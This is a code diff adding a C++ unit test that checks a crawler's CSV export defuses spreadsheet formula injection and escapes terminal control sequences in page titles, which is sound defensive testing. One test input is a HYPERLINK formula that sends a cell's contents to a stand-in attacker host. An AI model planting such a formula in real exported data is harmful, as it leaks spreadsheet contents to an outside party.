@@ -7,6 +7,7 @@
 #include <cstdio>
 #include <cstdlib>
 #include <filesystem>
+#include <nlohmann/json.hpp>
 #include <string>
 
 #include "common/labels.h"
@@ -85,6 +86,44 @@ TEST(CrawlOutputTest, CsvQuotesByRfc4180) {
             "\"http://site.test/a,b\",err" + std::string(20, ',') + "\r\n");
   EXPECT_EQ(csv_row({"http://site.test/", "no reply", {}, {}, "timed out, after 60 s"}),
             "http://site.test/,no reply" + std::string(20, ',') + "\"timed out, after 60 s\"\r\n");
+}
+
+// A page's title must not become a live formula, or drive the terminal of
+// whoever runs "cat out.csv"; the JSON line keeps the text exact.
+TEST(CrawlOutputTest, CsvTextCellsAreSafeToOpen) {
+  struct {
+    const char* name;
+    std::string title;
+    std::string cell;
+  } cases[] = {
+      {"a link formula", R"x(=HYPERLINK("http://evil.test/?"&A1,"click"))x",
+       R"x("'=HYPERLINK(""http://evil.test/?""&A1,""click"")")x"},
+      {"plus", "+1+1", "'+1+1"},
+      {"minus", "-2+3", "'-2+3"},
+      {"at", "@SUM(1+1)", "'@SUM(1+1)"},
+      {"a tab first", "\t=1", "'\t=1"},
+      {"a carriage return first, shown", "\r=1", "\\x0D=1"},
+      {"a formula sign later", "a=1+1", "a=1+1"},
+      {"ESC, BEL, DEL", "a\x1b[2Jb\x07\x7f", "a\\x1B[2Jb\\x07\\x7F"},
+      {"C1 control",
+       "x\xc2\x9b"
+       "31m",
+       "x\\u009B31m"},
+      {"a line feed stays, quoted", "two\nlines", "\"two\nlines\""},
+      {"markup stays", "<b>&amp;</b>", "<b>&amp;</b>"},
+  };
+  for (const auto& c : cases) {
+    ResultDict record;
+    record.set(label::kMetaTitle, c.title);
+    record.set(label::kWordsCount, -1);
+    record.set(label::kTextHtmlRatio, -0.5);
+    EXPECT_EQ(csv_row({"http://site.test/", "completed", record, {}}),
+              "http://site.test/,completed,," + c.cell + std::string(10, ',') + "-0.5" +
+                  std::string(6, ',') + "-1,,\r\n")
+        << c.name;
+    const std::string json = jsonl_line({"http://site.test/", "completed", record, {}});
+    EXPECT_EQ(nlohmann::json::parse(json)["record"][label::kMetaTitle], c.title) << c.name;
+  }
 }
 
 void expect_progress_and_summary() {
